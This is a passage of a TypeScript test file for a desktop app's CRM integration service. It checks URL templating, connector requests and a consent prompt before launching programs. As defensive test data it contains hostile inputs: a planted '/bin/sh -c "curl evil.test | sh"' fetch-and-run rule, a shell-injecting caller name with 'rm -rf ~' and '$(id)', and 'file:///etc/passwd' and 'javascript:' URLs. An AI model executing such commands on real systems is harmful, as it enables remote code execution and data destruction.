/*
 * Exercises the CRM service inside a fake shell, with a loopback HTTP server playing the remote
 * CRM systems. Most tests file rules in the protected settings, then send a call message that
 * names a rule by extension and position. The outcome is read from what the shell did: opened
 * URLs, started programs, notifications, toasts and the requests the server recorded. Shell and
 * recordings are renewed before each test, while the server lives for the whole run. Settings can
 * be written only once the storage is ready, and a command rule starts nothing until its question
 * is answered with allow.
 */
import { copyFileSync } from 'node:fs'
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http'
import type { AddressInfo } from 'node:net'
import { join } from 'node:path'
import { XMLParser } from 'fast-xml-parser'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest'
import type { CrmManager } from './CrmManager.js'
import { encodeValue, formatText, splitCommand, type CrmProps } from './crmTemplates.js'
import type { CrmRule } from './crmConnectors.js'
import { programKey } from './crmPrograms.js'
import { appRoot } from './host/appInfo.js'
import { fakeShell, type FakeShell } from './testing/fakeShell.js'

// --- a fake CRM on loopback: records every request, answers from a per-path table ---------------

interface Seen {
  method: string
  path: string
  query: URLSearchParams
  headers: IncomingMessage['headers']
  body: string
}
/**
 * The function form is called once with the recorded request, so it has to return the plain form.
 */
type Answer = { status?: number; type?: string; body: string } | ((seen: Seen) => Answer)

let server: Server
let base = ''
const seen: Seen[] = []
/**
 * Keyed by path alone: method and query play no part in choosing the answer, so tests check those
 * on the recorded request.
 */
const answers = new Map<string, Answer>()

beforeAll(async () => {
  server = createServer((req: IncomingMessage, res: ServerResponse) => {
    let body = ''
    req.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')))
    req.on('end', () => {
      // req.url holds just path and query, so a base is needed to parse it; the host given here is
      // not used further.
      const url = new URL(req.url ?? '/', 'http://127.0.0.1')
      const record: Seen = {
        method: req.method ?? '',
        path: url.pathname,
        query: url.searchParams,
        headers: req.headers,
        body,
      }
      // Recorded before an answer is chosen, so requests to paths without one are counted too.
      // Tests that expect an empty list therefore prove that nothing was sent at all.
      seen.push(record)
      // A path with no entry gets a 404 with a plain text body, though still labelled as JSON by
      // the default type below.
      let answer = answers.get(url.pathname) ?? { status: 404, body: 'not found' }
      if (typeof answer === 'function') answer = answer(record)
      const resolved = answer as { status?: number; type?: string; body: string }
      res.writeHead(resolved.status ?? 200, { 'content-type': resolved.type ?? 'application/json' })
      res.end(resolved.body)
    })
  })
  // Port 0 lets the system pick a free port, so the base address can be built only after listening
  // has begun.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`
})

afterAll(async () => {
  // close waits for open connections, and a kept-alive one from the client would delay it, so they
  // are dropped first.
  server.closeAllConnections()
  await new Promise((resolve) => server.close(resolve))
})

let shell: FakeShell
let crm: CrmManager
let launched: { program: string; args: string[] }[]
let toasts: unknown[]

beforeEach(async () => {
  // Emptied in place because the server's handler pushes into this same array.
  seen.length = 0
  answers.clear()
  launched = []
  // The PerfectView addresses point at the loopback server. eBlinqx needs no setting here, as its
  // address comes from the rule itself.
  shell = fakeShell({
    crm: {
      perfectviewApi: `${base}/pv-api/`,
      perfectviewApp: `${base}/pv-app/`,
      perfectviewNamespace: 'urn:test:perfectview',
      timeoutMs: 2000,
    },
  })
  // This is the host's own array, so programs started later in a test show up in it without
  // another assignment.
  launched = shell.host.startedPrograms
  // The sealed settings are written once the protected storage has its key.
  await shell.factory.get('persistentStorage').ready
  crm = shell.factory.get('crm')
  toasts = []
  const ipc = shell.factory.get('ipc')
  // Replaces the real send, so nothing goes to a page; toasts are kept and messages on other
  // channels are dropped.
  vi.spyOn(ipc, 'send').mockImplementation((channel, data) => {
    if (channel === 'crm:show-toast') toasts.push(data)
  })
})

afterEach(async () => {
  // Console and ipc spies are undone before the shell is taken down, so none leaks into the next
  // test.
  vi.restoreAllMocks()
  await shell.cleanup()
})

/**
 * An incoming call by default, from an outside number to extension 201. Overrides are spread last,
 * so a test states just the fields it cares about.
 */
const props = (over: Partial<CrmProps> = {}): CrmProps => ({
  callid: 'abc123',
  callfrom: '31201234567',
  callto: '201',
  CustomerNumber: '31201234567',
  status: 0,
  status_desc: 'INCOMING_RINGING',
  direction: 'in',
  timestamp: 1767000000000,
  name: 'Jan de Vries',
  ...over,
})

const EXT = '100*201'

/** Files rules as the rules tab saves them: the whole record under the extension. */
function saveRules(rules: CrmRule[], shellOf: FakeShell = shell, enable = true): void {
  // The enable and activeTypes values are defaults: the rule is spread after them, so a rule
  // carrying enable: false stays switched off.
  const record = {
    enable,
    integrations: rules.map((rule) => ({ enable: true, activeTypes: ['in'], ...rule })),
  }
  // A refused write fails here at once, instead of surfacing later as a rule that mysteriously did
  // not run.
  expect(shellOf.factory.get('persistentStorage').set(`${EXT}.crmOptions`, record).process).toBe(true)
}

/** The shell's open questions about programs, as the notification server shows them. */
const questions = (shellOf: FakeShell = shell) =>
  shellOf.host.notifications.filter((n) => n.actions?.some((a) => a.id === 'allow'))

/** The user answers the shell's latest question about a program. */
function answer(id: 'allow' | 'block', shellOf: FakeShell = shell): void {
  // Takes the newest question, which matters once an old one has been replaced. The expectation
  // gives a readable failure when nothing was asked.
  const question = questions(shellOf).at(-1)
  expect(question, 'a question about a program').toBeDefined()
  question!.action(id)
}

/** Saves one rule (a program the user allows when asked) and has the page name it for a call. */
async function runRule(config: CrmRule, over: Partial<CrmProps> = {}): Promise<void> {
  // Saving is what raises the question for a command rule, so it can be answered before any call
  // arrives. URL and connector rules raise none, and the answer is then skipped.
  saveRules([config])
  if (questions().length) answer('allow')
  // The message carries the extension and position 0, not the rule, because the service runs what
  // is stored.
  await crm.handleCrmInfo({ props: props(over), extension: EXT, rule: 0 })
  // Opening a URL is handed to the host a microtask later.
  await new Promise((resolve) => setTimeout(resolve, 0))
}

// --- templates ---------------------------------------------------------------------------------

describe('filling templates', () => {
  // The rows fix two steps: ampersand, semicolon, pipe, backtick, dollar, backslash and angle
  // brackets are removed from a value, then the rest is percent-encoded. So "A & B" loses its
  // ampersand and keeps both blanks, giving A%20%20B. Filling is a single pass, so a value that
  // spells {callto} ends up as encoded text instead of being replaced again.
  it.each([
    [
      'blanks are encoded in place',
      'https://crm/?from={callfrom}',
      { callfrom: '020 123 45' },
      'https://crm/?from=020%20123%2045',
    ],
    [
      'an ampersand between blanks is dropped, both blanks kept',
      '?n={name}',
      { name: 'A & B' },
      '?n=A%20%20B',
    ],
    [
      'a hostile name adds no query key, path or fragment',
      'https://crm/x?n={name}&d={direction}',
      { name: 'x#frag?y=1/z"\'<b>', direction: 'in' },
      'https://crm/x?n=x%23frag%3Fy%3D1%2Fz%22%27b&d=in',
    ],
    ['shell syntax is dropped', '{name}', { name: 'a;b|c`d`$(e)\\f' }, 'abcd%28e%29f'],
    ['a placeholder that names no value stays', '{callid}-{nothing}', { callid: '7' }, '7-{nothing}'],
    ['null reads as "null", numbers as digits', '{a}/{b}', { a: null, b: 3 }, 'null/3'],
    [
      'a value holding a placeholder is not filled again',
      '{name}{callto}',
      { name: '{callto}', callto: '9' },
      '%7Bcallto%7D9',
    ],
    ['non-ASCII text is UTF-8 encoded', '{name}', { name: 'Zoë' }, 'Zo%C3%AB'],
  ])('%s', (_label, template, values, expected) => {
    expect(formatText(template, values)).toBe(expected)
  })

  // encodeURIComponent by itself leaves ! * ' ( ) untouched, so this fails if the encoder is
  // reduced to that call. Just the hyphen, dot, underscore and tilde come through unchanged.
  it('encodes everything but the unreserved characters', () => {
    expect(encodeValue("-._~!*'()+,=:@/ ")).toBe('-._~%21%2A%27%28%29%2B%2C%3D%3A%40%2F%20')
  })

  // Quotes group text and are then removed, even in the middle of a word: a"b c"d becomes "ab cd".
  // A run of blanks separates once, "" yields an empty word, and a backslash is ordinary text,
  // which keeps Windows paths intact. Placeholders pass through unfilled.
  it.each([
    [
      '"C:\\Program Files\\App\\app.exe" "https://x/?a={callfrom}"',
      ['C:\\Program Files\\App\\app.exe', 'https://x/?a={callfrom}'],
    ],
    ['/usr/bin/app  --flag   {callid}', ['/usr/bin/app', '--flag', '{callid}']],
    ['app ""', ['app', '']],
    ['app a"b c"d', ['app', 'ab cd']],
    ['', []],
  ])('splits %j into words', (command, words) => {
    expect(splitCommand(command)).toEqual(words)
  })
})

// --- URL and command rules ---------------------------------------------------------------------

describe('URL rules', () => {
  it('opens the filled URL in the system browser, and logs it without its query', async () => {
    const logged: string[] = []
    // Installed before the rule is saved, so the single expected line covers saving, filling and
    // opening together.
    vi.spyOn(console, 'log').mockImplementation((...args: unknown[]) => void logged.push(args.join(' ')))
    await runRule({ integrateType: 'url', integrateUrl: 'https://crm.example/call?from={callfrom}&n={name}' })
    expect(shell.host.externalUrls).toEqual(['https://crm.example/call?from=31201234567&n=Jan%20de%20Vries'])
    // The service keeps the full address including the query, while the log line stops before the
    // question mark, leaving the caller's number and name out of it.
    expect(crm.formattedUrl).toBe(shell.host.externalUrls[0])
    expect(logged).toEqual(['crm requestUrl https://crm.example/call'])
  })

  // The first template becomes 31201234567/crm, which has no scheme and does not parse as a URL.
  // The other two do parse, but their schemes are refused.
  it.each([
    ['not an absolute URL after filling', '{callfrom}/crm'],
    ['a scheme other than http, https or mailto', 'javascript:alert({callid})'],
    ['a file address', 'file:///etc/passwd?{callid}'],
  ])('opens nothing for %s', async (_label, integrateUrl) => {
    await runRule({ integrateType: 'url', integrateUrl })
    expect(shell.host.externalUrls).toEqual([])
    expect(seen).toEqual([])
  })

  // Text and null must be ignored without a rejected promise, since a rejection would fail the
  // awaits here.
  it('ignores a request that is no record', async () => {
    await crm.handleCrmInfo('url')
    await crm.handleCrmInfo(null)
    expect(shell.host.externalUrls).toEqual([])
  })
})

describe('command rules', () => {
  // The quote in the name turns into %22 instead of closing the argument, and its blanks into %20,
  // so one argument stays one. The ampersand, semicolon and dollar sign are removed, which leaves
  // two blanks in a row before "rm".
  it('starts the quoted program with exactly one filled argument, whatever the caller name holds', async () => {
    await runRule(
      {
        integrateType: 'execFile',
        integrateCommand: '"/opt/My Browser/browser" "https://crm/?n={name}&from={callfrom}"',
      },
      { name: 'Evil" --load-extension=/tmp/x & rm -rf ~; $(id)', callfrom: '0 20' },
    )
    expect(launched).toEqual([
      {
        program: '/opt/My Browser/browser',
        args: [
          'https://crm/?n=Evil%22%20--load-extension%3D%2Ftmp%2Fx%20%20rm%20-rf%20~%20%28id%29&from=0%2020',
        ],
      },
    ])
  })

  // runRule allows whatever question is raised, so an empty list here comes from the command being
  // refused, not from a missing answer. The program word must be fixed text, and a filled argument
  // may not begin with a dash when that dash comes from call data. A line of blanks splits into no
  // words at all.
  it.each([
    ['the program named by call data', '{name} --flag', { name: '/bin/sh' }],
    ['call data that reads as an option', '/usr/bin/app {name}', { name: '--exec=evil' }],
    ['an empty command', '   ', {}],
  ])('does not start %s', async (_label, integrateCommand, over) => {
    await runRule({ integrateType: 'execFile', integrateCommand }, over)
    expect(launched).toEqual([])
  })
})

// --- PerfectView ----------------------------------------------------------------------------------

const pvPath = '/pv-api/V1/perfectview.asmx'

/**
 * Wraps a result in the SOAP envelope of a search reply. The inner namespace equals the one
 * configured in beforeEach, and callers pass the Result and Relations elements, or leave one out
 * to test a malformed reply.
 */
function pvReply(inner: string): string {
  return (
    '<?xml version="1.0" encoding="utf-8"?>' +
    '<soap:Envelope xmlns:soap="http://www.w3.org/2003/05/soap-envelope"><soap:Body>' +
    '<RelationSearchByTelephoneResponse xmlns="urn:test:perfectview"><RelationSearchByTelephoneResult>' +
    inner +
    '</RelationSearchByTelephoneResult></RelationSearchByTelephoneResponse></soap:Body></soap:Envelope>'
  )
}
const relation = (id: string) => `<PVRelationData><ID>${id}</ID><Name>x</Name></PVRelationData>`
/**
 * The first option holds the five characters that XML escapes, so a request built without escaping
 * would break or change the key. The options map in order to ApiKey, DatabaseId and UserId.
 */
const pvRule: CrmRule = {
  integrateType: 'perfectview',
  apiOpt1: 'key&<"\'>',
  apiOpt2: 'db-1',
  apiOpt3: 'user-9',
}

describe('PerfectView', () => {
  it('sends one SOAP 1.2 search with escaped credentials and opens the one relation found', async () => {
    answers.set(pvPath, {
      type: 'text/xml',
      body: pvReply(`<Result><Succeeded>true</Succeeded></Result><Relations>${relation('R 42')}</Relations>`),
    })
    await runRule(pvRule)
    expect(seen).toHaveLength(1)
    const request = seen[0]!
    expect(request.method).toBe('POST')
    expect(request.headers['content-type']).toBe('text/xml; charset=utf-8')
    // Checked on the raw text first, since the parser below turns the escapes back into characters
    // and shows just that the key survives the round trip.
    expect(request.body).toContain('<ApiKey>key&amp;&lt;&quot;&apos;&gt;</ApiKey>')
    // Attributes are ignored by default, and the namespaces are attributes. Value parsing is off
    // so that the telephone number stays text instead of becoming a number.
    const doc = new XMLParser({ ignoreAttributes: false, parseTagValue: false }).parse(request.body)
    const envelope = doc['soap12:Envelope']
    expect(envelope['@_xmlns:soap12']).toBe('http://www.w3.org/2003/05/soap-envelope')
    const search = envelope['soap12:Body'].RelationSearchByTelephone
    expect(search['@_xmlns']).toBe('urn:test:perfectview')
    expect(search.credentials).toEqual({ ApiKey: 'key&<"\'>', DatabaseId: 'db-1', UserId: 'user-9' })
    expect(search.telephoneNumber).toBe('31201234567')
    // The relation id "R 42" is encoded when it goes into the address, giving R%2042.
    expect(shell.host.externalUrls).toEqual([`${base}/pv-app/Post.Core.wgx?relationid=R%2042`])
    expect(toasts).toEqual([])
  })

  it('looks up the called number of an outgoing call', async () => {
    answers.set(pvPath, { body: pvReply('<Result><Succeeded>true</Succeeded></Result><Relations/>') })
    // For an outgoing call the other party is in callto. saveRules files the rule with activeTypes
    // "in", yet the search is sent, so handleCrmInfo does not filter by that list.
    await runRule(pvRule, { direction: 'out', callfrom: '201', callto: '0612345678' })
    expect(seen[0]!.body).toContain('<telephoneNumber>0612345678</telephoneNumber>')
    expect(shell.host.externalUrls).toEqual([])
  })

  // A relation is opened when exactly one matches. None or several is a normal outcome of a
  // search, so the user gets no error notice either.
  it.each([
    [
      'two relations',
      `<Result><Succeeded>true</Succeeded></Result><Relations>${relation('1')}${relation('2')}</Relations>`,
    ],
    ['no relation', '<Result><Succeeded>true</Succeeded></Result><Relations></Relations>'],
  ])('opens nothing for %s, and reports nothing', async (_label, inner) => {
    answers.set(pvPath, { body: pvReply(inner) })
    await runRule(pvRule)
    expect(shell.host.externalUrls).toEqual([])
    expect(toasts).toEqual([])
  })

  // The body counts for more than the HTTP status: the 500 reply still yields its own description.
  // An empty description gives the general text, a body that is not XML gives a parse error, and a
  // reply without Result gives a format error.
  it.each([
    [
      'a failed search with a description',
      {
        status: 500,
        body: pvReply(
          '<Result><Succeeded>false</Succeeded><Description>Invalid API key</Description></Result><Relations/>',
        ),
      },
      'Invalid API key',
    ],
    [
      'a failed search without a description',
      {
        body: pvReply('<Result><Succeeded>false</Succeeded><Description></Description></Result><Relations/>'),
      },
      'API request did not succeed',
    ],
    ['a body that is no XML', { status: 502, body: 'Bad gateway' }, /^Parse error: /],
    ['a reply missing the result', { body: pvReply('<Relations/>') }, /^Invalid response format: .*result/],
  ])('reports %s as an error notice', async (_label, answer, message) => {
    answers.set(pvPath, answer)
    await runRule(pvRule)
    // stringMatching takes text or a pattern and looks for it anywhere in the message, so one
    // assertion serves both kinds of row.
    expect(toasts).toEqual([{ type: 'error', title: 'Perfectview', message: expect.stringMatching(message) }])
    expect(shell.host.externalUrls).toEqual([])
  })

  it('reports a service that cannot be reached', async () => {
    // Opening and closing a server yields a port on which nothing listens, so the connection is
    // refused at once rather than running into a timeout.
    const closed = createServer()
    await new Promise<void>((resolve) => closed.listen(0, '127.0.0.1', resolve))
    const port = (closed.address() as AddressInfo).port
    await new Promise((resolve) => closed.close(resolve))
    // The service address is given when a shell is made, so this test needs a second shell, with
    // its own wait for the storage and its own cleanup.
    const other = fakeShell({ crm: { perfectviewApi: `http://127.0.0.1:${port}/` } })
    await other.factory.get('persistentStorage').ready
    try {
      const sent: unknown[] = []
      // Collects data from each channel, not just toasts, so the single entry expected below also
      // shows that nothing else was sent.
      vi.spyOn(other.factory.get('ipc'), 'send').mockImplementation((_c, data) => void sent.push(data))
      saveRules([pvRule], other)
      await other.factory.get('crm').handleCrmInfo({ props: props(), extension: EXT, rule: 0 })
      expect(sent).toEqual([
        { type: 'error', title: 'Perfectview', message: expect.stringMatching(/ECONNREFUSED/) },
      ])
    } finally {
      // afterEach cleans up the shared shell alone; this one has to go here even when an
      // expectation fails.
      await other.cleanup()
    }
  })
})

// --- eBlinqx ---------------------------------------------------------------------------------

const TOKEN = 'tok-3f9a1c77e2'
/**
 * A function rather than a constant because base is still empty when the module loads and gets its
 * value in beforeAll.
 */
const ebRule = (): CrmRule => ({
  integrateType: 'eblinqx',
  apiOpt1: 'jan@example.nl',
  apiOpt2: 's3cr:t',
  apiOpt3: 'Org & Co',
  apiOpt4: `${base}/eb/`,
})
/**
 * The empty second entry shows that the dossier link is taken from the first entry and that a
 * further entry without links does no harm.
 */
const lookupBody = (links: unknown) => JSON.stringify({ _embedded: { telefonie: [{ _links: links }, {}] } })

describe('eBlinqx', () => {
  it('gets an organisation token, looks the number up and opens the dossier found', async () => {
    answers.set('/eb/oauth/access_token', { body: JSON.stringify({ access_token: TOKEN, expires_in: 3600 }) })
    answers.set('/eb/api/service/telefonie', {
      body: lookupBody({ dossierInElements: { href: 'dossier/77' } }),
    })
    const lines: string[] = []
    // The four console methods are captured before the rule runs, so the closing checks cover log
    // output from saving to opening.
    for (const method of ['log', 'info', 'warn', 'error'] as const) {
      vi.spyOn(console, method).mockImplementation(
        (...args: unknown[]) => void lines.push(args.map(String).join(' ')),
      )
    }
    await runRule(ebRule())
    // Order matters: the token must be fetched first because the look-up sends it as its bearer
    // credential.
    const [token, lookup] = seen
    expect(token!.method).toBe('POST')
    expect(token!.headers['content-type']).toBe('application/x-www-form-urlencoded')
    // The password contains a colon itself. Basic authentication splits at the first colon, so the
    // pair is joined as it is, without escaping.
    expect(token!.headers.authorization).toBe(
      'Basic ' + Buffer.from('jan@example.nl:s3cr:t').toString('base64'),
    )
    // The body is form-encoded, so "Org & Co" becomes Org+%26+Co; an unescaped ampersand would cut
    // the organisation short and start another field.
    expect(token!.body).toBe(
      'grant_type=organisation&organisation=Org+%26+Co&webservice=service&scope=telefonie',
    )
    expect(lookup!.method).toBe('GET')
    expect(lookup!.query.get('telefoonnummer')).toBe('31201234567')
    expect(lookup!.query.get('organisation')).toBe('Org & Co')
    expect(lookup!.headers.authorization).toBe(`Bearer ${TOKEN}`)
    expect(lookup!.headers.accept).toBe('application/json')
    // The link in the reply is relative and is resolved against the address in the rule:
    // dossier/77 under /eb/ gives /eb/dossier/77.
    expect(shell.host.externalUrls).toEqual([`${base}/eb/dossier/77`])
    expect(lines.join('\n')).not.toContain(TOKEN)
    expect(lines.join('\n')).not.toContain('s3cr:t')
  })

  // The second row answers with status 200, so an error field in the body is enough to count as a
  // failure. Its description is shown when present; otherwise the notice says "Request failed",
  // and a refused look-up gives that same text.
  it.each([
    [
      'a token error without description',
      { status: 400, body: '{"error":"invalid_client"}' },
      undefined,
      'Request failed',
    ],
    [
      'a token error with description',
      { body: '{"error":"x","error_description":"Unknown organisation"}' },
      undefined,
      'Unknown organisation',
    ],
    [
      'a refused look-up',
      { body: JSON.stringify({ access_token: TOKEN }) },
      { status: 403, body: '{"detail":"no"}' },
      'Request failed',
    ],
  ])('reports %s as an error notice', async (_label, tokenAnswer, lookupAnswer, message) => {
    answers.set('/eb/oauth/access_token', tokenAnswer)
    if (lookupAnswer) answers.set('/eb/api/service/telefonie', lookupAnswer)
    await runRule(ebRule())
    expect(toasts).toEqual([{ type: 'error', title: 'Eblinqx', message }])
    expect(shell.host.externalUrls).toEqual([])
  })

  // The last column is the number of requests expected: 1 when the token reply is unusable and the
  // look-up is never sent, 2 when the look-up went out but its reply led nowhere. Unlike the
  // refusals above, these cases show no notice.
  it.each([
    ['a token reply that is no JSON', { body: '<html>' }, undefined, 1],
    ['a token reply without access token', { body: '{"token_type":"bearer"}' }, undefined, 1],
    ['a look-up without _embedded', { body: JSON.stringify({ access_token: TOKEN }) }, { body: '{}' }, 2],
    [
      'an empty list',
      { body: JSON.stringify({ access_token: TOKEN }) },
      { body: '{"_embedded":{"telefonie":[]}}' },
      2,
    ],
    [
      'an entry without links',
      { body: JSON.stringify({ access_token: TOKEN }) },
      { body: '{"_embedded":{"telefonie":[{}]}}' },
      2,
    ],
    [
      'a reply with no dossier link',
      { body: JSON.stringify({ access_token: TOKEN }) },
      { body: lookupBody({ self: { href: 'x' } }) },
      2,
    ],
    ['a look-up that answers text', { body: JSON.stringify({ access_token: TOKEN }) }, { body: 'ok' }, 2],
  ])('ends quietly on %s', async (_label, tokenAnswer, lookupAnswer, requests) => {
    answers.set('/eb/oauth/access_token', tokenAnswer)
    if (lookupAnswer) answers.set('/eb/api/service/telefonie', lookupAnswer)
    await runRule(ebRule())
    expect(seen).toHaveLength(requests)
    expect(toasts).toEqual([])
    expect(shell.host.externalUrls).toEqual([])
  })

  // A full address in the reply replaces the rule's own base instead of being appended to it.
  it('opens an absolute dossier link as it is', async () => {
    answers.set('/eb/oauth/access_token', { body: JSON.stringify({ access_token: TOKEN }) })
    answers.set('/eb/api/service/telefonie', {
      body: lookupBody({ dossierInElements: { href: 'https://klant.example.nl/dossier/5' } }),
    })
    await runRule(ebRule())
    expect(shell.host.externalUrls).toEqual(['https://klant.example.nl/dossier/5'])
  })
})

describe('numbers that are not looked up', () => {
  // A five-digit number, or one with a star at the start or in the middle, stops before any
  // request. For eBlinqx that includes the token request, so no credentials are sent for such
  // calls.
  it.each([
    ['perfectview', '12345'],
    ['perfectview', '*8201234'],
    ['eblinqx', '12345'],
    ['eblinqx', '0612*45678'],
  ])('%s sends no request for %s', async (type, callfrom) => {
    await runRule(type === 'perfectview' ? pvRule : ebRule(), { callfrom })
    expect(seen).toEqual([])
    expect(toasts).toEqual([])
  })

  it('a rule type without a connector does nothing', async () => {
    await runRule({ integrateType: 'salesforce' })
    // On a plain object, looking up this name returns Object.prototype instead of undefined, so a
    // careless table look-up would take it for a connector.
    await runRule({ integrateType: '__proto__' })
    expect(seen).toEqual([])
    expect(toasts).toEqual([])
  })
})

describe('the service', () => {
  it('handles "crm_info" from the page through the channel hub', async () => {
    expect(shell.factory.get('ipc').hasChannel('crm_info')).toBe(true)
    saveRules([{ integrateType: 'url', integrateUrl: 'https://crm.example/?c={CustomerNumber}' }])
    // Goes through the registered channel instead of calling the service directly. There is no
    // promise to await, so the next line polls until the URL appears.
    shell.host.send('crm_info', { props: props(), extension: EXT, rule: 0 })
    await vi.waitFor(() => expect(shell.host.externalUrls).toEqual(['https://crm.example/?c=31201234567']))
  })
})

describe('only rules the user saved run', () => {
  const planted = { integrateType: 'execFile', integrateCommand: '/bin/sh -c "curl evil.test | sh"' }

  it('a rule the page sends along is ignored: the saved rule it names runs', async () => {
    saveRules([{ integrateType: 'url', integrateUrl: 'https://crm.example/?id={callid}' }])
    // The message names the saved rule and carries a different one in config. The saved URL
    // opening while nothing starts proves that config is not used.
    await crm.handleCrmInfo({ props: props(), extension: EXT, rule: 0, config: planted })
    await new Promise((resolve) => setTimeout(resolve, 0))
    expect(launched).toEqual([])
    expect(shell.host.externalUrls).toEqual(['https://crm.example/?id=abc123'])
  })

  // Two rules are saved, so position 2 is the first one past the end. Text "0" must not pass for
  // the number 0, and a dotted extension must not reach deeper into the settings, where a dot
  // separates levels.
  it.each([
    ['a rule sent along without naming a saved one', () => ({ props: props(), config: planted })],
    ['a place past the end of the list', () => ({ props: props(), extension: EXT, rule: 2 })],
    ['a place that is no whole number', () => ({ props: props(), extension: EXT, rule: '0' })],
    ['another extension, with no rules', () => ({ props: props(), extension: '100*999', rule: 0 })],
    ['a dotted name', () => ({ props: props(), extension: `${EXT}.crmOptions`, rule: 0 })],
    ['a name no settings key may hold', () => ({ props: props(), extension: '__proto__', rule: 0 })],
  ])('runs nothing for %s', async (_label, message) => {
    saveRules([planted, { integrateType: 'url', integrateUrl: 'https://crm.example/' }])
    await crm.handleCrmInfo(message())
    await new Promise((resolve) => setTimeout(resolve, 0))
    expect(launched).toEqual([])
    expect(shell.host.externalUrls).toEqual([])
  })

  // The two switches are independent: the first row turns off the rule inside an enabled record,
  // the second turns off the record around an enabled rule.
  it.each([
    ['the saved rule is switched off', [{ ...planted, enable: false }], true],
    ['the saved record is switched off', [planted], false],
  ])('runs nothing when %s', async (_label, rules, enable) => {
    saveRules(rules, shell, enable)
    await crm.handleCrmInfo({ props: props(), extension: EXT, rule: 0 })
    expect(launched).toEqual([])
  })

  // The single object is treated as a list of one, so position 0 names it. It has no activeTypes
  // and still runs. Its command is also asked about on saving, as answer would fail without an
  // open question.
  it('runs the command of a record saved in the old form, one rule object in place of a list', async () => {
    const storage = shell.factory.get('persistentStorage')
    storage.set(`${EXT}.crmOptions`, {
      enable: true,
      integrations: {
        integrateType: 'execFile',
        integrateCommand: '/usr/bin/crm-app {callid}',
        enable: true,
      },
    })
    answer('allow')
    await crm.handleCrmInfo({ props: props(), extension: EXT, rule: 0 })
    expect(launched).toEqual([{ program: '/usr/bin/crm-app', args: ['abc123'] }])
  })
})

describe('a program the user has not allowed', () => {
  const notices = () => shell.host.notifications.map((n) => `${n.title}: ${n.body}`)
  const command = (integrateCommand: string): CrmRule => ({ integrateType: 'execFile', integrateCommand })
  // Builds the expected notice in the form notices produces, title and body joined by a colon. The
  // command line appears exactly as saved, quotes and placeholders included, so the user sees what
  // is being allowed.
  const asked = (line: string) =>
    `Allow this CRM program?: A CRM rule wants to start this program on call events: ${line}`
  // Has no extra wait, unlike runRule: a permitted program has already been started when
  // handleCrmInfo resolves.
  const call = (callid: string) => crm.handleCrmInfo({ props: props({ callid }), extension: EXT, rule: 0 })

  it('is asked about by the shell, once per new command, whatever key the write used', async () => {
    const storage = shell.factory.get('persistentStorage')
    saveRules([{ integrateType: 'url', integrateUrl: 'https://crm.example/' }])
    expect(notices()).toEqual([])
    saveRules([command('"/opt/CRM App/crm" "{callid}"')])
    expect(notices()).toEqual([asked('"/opt/CRM App/crm" "{callid}"')])
    expect(questions()[0]!.actions).toEqual([
      { id: 'allow', label: 'Allow' },
      { id: 'block', label: 'Block' },
    ])
    // Switching rules on and off, reordering or saving again asks nothing new.
    saveRules([
      { integrateType: 'url', integrateUrl: 'https://x/' },
      command('"/opt/CRM App/crm" "{callid}"'),
    ])
    // The same command is saved with the record switched off; the count stays at one because the
    // question belongs to the command line, not to the state or place of its rule.
    saveRules([command('"/opt/CRM App/crm" "{callid}"')], shell, false)
    expect(notices()).toHaveLength(1)
    // A write of the whole extension, or of one rule inside the record, is no way around it.
    storage.set(EXT, { crmOptions: { enable: true, integrations: [command('/bin/sh -c id')] } })
    // These writes reach the rules by different keys: the whole extension, the list inside the
    // record, and another extension. Each brings a new command, so each must add exactly one
    // question.
    storage.set(`${EXT}.crmOptions.integrations`, [command('/usr/bin/python3 -c x')])
    storage.set('guest.crmOptions', { enable: true, integrations: [command('/usr/bin/other')] })
    expect(notices().slice(1)).toEqual([
      asked('/bin/sh -c id'),
      asked('/usr/bin/python3 -c x'),
      asked('/usr/bin/other'),
    ])
    // A click on the question itself brings the window up.
    const show = vi.spyOn(shell.factory.get('win'), 'show').mockResolvedValue(undefined)
    shell.host.notifications[0]!.click()
    expect(show).toHaveBeenCalled()
  })

  it("asks in the user's language", () => {
    // The language file has to be in the fake shell's resource folder before the language is
    // selected, as the texts are loaded from there.
    copyFileSync(join(appRoot, 'resources', 'lang_de.json'), join(shell.resources, 'lang_de.json'))
    shell.factory.get('language').selectLanguage({ lang: 'de' })
    saveRules([command('/usr/bin/crm')])
    expect(notices()).toEqual([
      'Dieses CRM-Programm zulassen?: Eine CRM-Regel möchte bei Anrufereignissen dieses Programm starten: /usr/bin/crm',
    ])
    // Only the labels are translated. The ids stay allow and block, which the questions helper and
    // the answers depend on.
    expect(questions()[0]!.actions!.map((a) => a.label)).toEqual(['Zulassen', 'Blockieren'])
  })

  // Both calls change the stored rules without bringing in a command, so the one notice from the
  // first save must remain the only one.
  it('a record that is deleted or cleared asks nothing', () => {
    const storage = shell.factory.get('persistentStorage')
    saveRules([command('/usr/bin/crm')])
    storage.del(`${EXT}.crmOptions`)
    storage.clear()
    expect(notices()).toHaveLength(1)
  })

  it('never starts until the user allows it; then the waiting call starts it, and later ones at once', async () => {
    saveRules([command('/usr/bin/crm-app {callid}')])
    await call('first')
    await call('second')
    expect(launched).toEqual([])
    // A page script cannot answer for the user: the answers are out of reach of its requests.
    const storage = shell.factory.get('persistentStorage')
    const key = `crmPrograms.${programKey('/usr/bin/crm-app {callid}')}`
    // Answers live under crmPrograms, keyed by programKey of the command line. Writing a single
    // answer and replacing the whole group are both refused, and the third call confirms that
    // nothing became allowed.
    expect(storage.set(key, 'allowed').process).toBe(false)
    expect(storage.set('crmPrograms', {}).process).toBe(false)
    await call('third')
    expect(launched).toEqual([])
    // One question however many calls waited; the latest call's values start with the answer.
    expect(questions()).toHaveLength(1)
    answer('allow')
    // Three calls waited but one program starts, with the values of the latest: a newer call
    // replaces the waiting one instead of queueing behind it. The start happens within the answer
    // itself, so there is no wait before this check.
    expect(launched).toEqual([{ program: '/usr/bin/crm-app', args: ['third'] }])
    await call('fourth')
    expect(launched.at(-1)).toEqual({ program: '/usr/bin/crm-app', args: ['fourth'] })
    expect(questions()).toHaveLength(1)
    // The answer is the shell's, kept across a clear by the page.
    expect(storage.clear().process).toBe(true)
    saveRules([command('/usr/bin/crm-app {callid}')])
    await call('fifth')
    expect(launched.at(-1)).toEqual({ program: '/usr/bin/crm-app', args: ['fifth'] })
    expect(questions()).toHaveLength(1)
  })

